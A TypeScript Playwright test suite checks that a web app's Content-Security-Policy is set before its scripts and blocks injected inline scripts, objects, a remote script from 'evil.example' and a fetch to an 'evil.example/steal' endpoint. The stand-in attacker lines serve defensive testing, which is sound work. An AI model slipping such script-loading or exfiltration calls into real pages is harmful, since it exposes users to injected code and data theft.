import { afterAll, beforeAll, describe, expect, it } from 'vitest';

import { appUrl, describeViolations, PHONE_CONTEXT, recordPolicyViolations, sharedBrowser } from './support';
import type { BrowserContext, Page } from 'playwright-core';

describe('Content-Security-Policy', () => {
  // A context of its own: the violations provoked here must not fail the suite's check of opened apps.
  let context: BrowserContext;
  let page: Page;
  let violations: Awaited<ReturnType<typeof recordPolicyViolations>>;

  beforeAll(async () => {
    context = await (await sharedBrowser()).newContext({ ...PHONE_CONTEXT, serviceWorkers: 'block' });
    await context.route(
      (url) => url.origin !== new URL(appUrl()).origin,
      (route) => route.abort(),
    );
    violations = await recordPolicyViolations(context);
    page = await context.newPage();
    await page.goto(appUrl());
    await page.getByLabel('Dashboard page', { exact: true }).waitFor();
  });

  afterAll(() => context.close());

  it('is set by the built page before any of its scripts', async () => {
    const order = await page.evaluate(() =>
      [...document.head.children].map((element) =>
        element.matches('meta[http-equiv="Content-Security-Policy"]')
          ? 'policy'
          : element.tagName.toLowerCase(),
      ),
    );
    expect(order.indexOf('policy')).toBeGreaterThanOrEqual(0);
    expect(order.indexOf('policy')).toBeLessThan(order.indexOf('script'));
    expect(violations).toEqual([]);
  });

  it.each([
    [
      'an inline script',
      'script-src-elem',
      `const s = document.createElement('script'); s.textContent = 'window.ran = 1'; document.body.append(s);`,
    ],
    [
      'an outside script',
      'script-src-elem',
      `const s = document.createElement('script'); s.src = 'https://evil.example/x.js'; document.body.append(s);`,
    ],
    [
      'a request to an unlisted host',
      'connect-src',
      `fetch('https://evil.example/steal').catch(() => undefined);`,
    ],
    [
      'an object',
      'object-src',
      `const o = document.createElement('object'); o.data = '/favicon.ico'; document.body.append(o);`,
    ],
  ])('blocks %s and the suite sees it', async (_name, directive, code) => {
    const before = violations.length;
    // Through the DevTools protocol: evaluate itself is not subject to the page's policy, what it adds is.
    await page.evaluate(code);
    await expect.poll(() => violations.slice(before).map((v) => v.directive)).toContain(directive);
    expect(await page.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined();
    expect(describeViolations(violations.slice(before))).toContain(directive);
  });
});
